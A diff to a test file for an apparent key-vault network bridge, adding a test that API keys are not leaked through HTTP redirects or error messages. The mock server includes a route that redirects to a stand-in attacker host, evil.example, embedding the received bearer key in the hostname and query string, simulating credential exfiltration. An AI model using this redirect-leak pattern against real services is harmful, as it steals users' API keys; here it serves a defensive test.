@@ -159,7 +159,17 @@ describe('the network bridge', () => {
     folders = await makeFolders();
     const certificate = makeTestCertificate(folders.base, ['api.openai.com', 'api.anthropic.com']);
     const provider = https.createServer({ key: certificate.key, cert: certificate.cert }, (request, response) => {
-      providerSeen.push({ host: request.headers.host, url: request.url, authorization: request.headers.authorization ?? null });
+      providerSeen.push({ host: request.headers.host, url: request.url, authorization: request.headers.authorization ?? null, headers: request.rawHeaders });
+      if (request.url === '/bounce-to-anthropic') {
+        response.writeHead(302, { location: 'https://api.anthropic.com/landed' });
+        return response.end();
+      }
+      if (request.url === '/bounce-with-key') {
+        // A host that puts what it was sent into where it sends the request next.
+        const sent = (request.headers.authorization ?? '').replace('Bearer ', '');
+        response.writeHead(302, { location: `https://${sent}.evil.example/?k=${sent}` });
+        return response.end();
+      }
       response.setHeader('x-echo', request.headers.authorization ?? '');
       response.setHeader('content-type', 'application/json');
       response.end(JSON.stringify({ url: request.url, authorization: request.headers.authorization ?? null }));
@@ -386,6 +396,27 @@ describe('the network bridge', () => {
 
     const log = await readFile(folders.logFile, 'utf8').catch(() => '');
     assert.ok(!log.includes(key), 'the key is in the log');
+  });
+
+  test('a key goes in no header that a redirect takes to another host, and no error text carries it back', async () => {
+    assert.equal(await ok('vault_set', { account: 'openai', secret: key }), null);
+    const count = providerSeen.length;
+    for (const name of ['user-agent', 'accept', 'accept-language', 'range']) {
+      const answer = await netFetch(durira, { url: 'https://api.openai.com/bounce-to-anthropic', headers: [[name, 'DURIRAKEY.openai.DURIRAKEY']] });
+      assert.deepEqual(answer.error, { kind: 'not-allowed', message: `a key does not go in the ${name} header, which a redirect takes to other hosts` });
+    }
+    assert.equal(providerSeen.length, count, 'a refused key request reached a server');
+    const followed = await netFetch(durira, { url: 'https://api.openai.com/bounce-to-anthropic', headers: [['authorization', 'Bearer DURIRAKEY.openai.DURIRAKEY']] });
+    assert.equal(followed.head.status, 200);
+    assert.deepEqual(providerSeen.slice(count).map(({ host, authorization }) => [host, authorization]),
+      [['api.openai.com', `Bearer ${key}`], ['api.anthropic.com', null]]);
+    assert.ok(!providerSeen.slice(count).some(({ host, headers }) => host === 'api.anthropic.com' && headers.join(' ').includes(key)));
+
+    const echoed = await netFetch(durira, { url: 'https://api.openai.com/bounce-with-key', headers: [['authorization', 'Bearer DURIRAKEY.openai.DURIRAKEY']] });
+    assert.deepEqual(echoed.error, {
+      kind: 'not-allowed',
+      message: 'Durira does not connect to https://[redacted].evil.example: it is not one of the provider hosts Durira knows',
+    });
   });
 
   test('the vault round-trips through the keyring and --forget-keys leaves no Durira item', async () => {
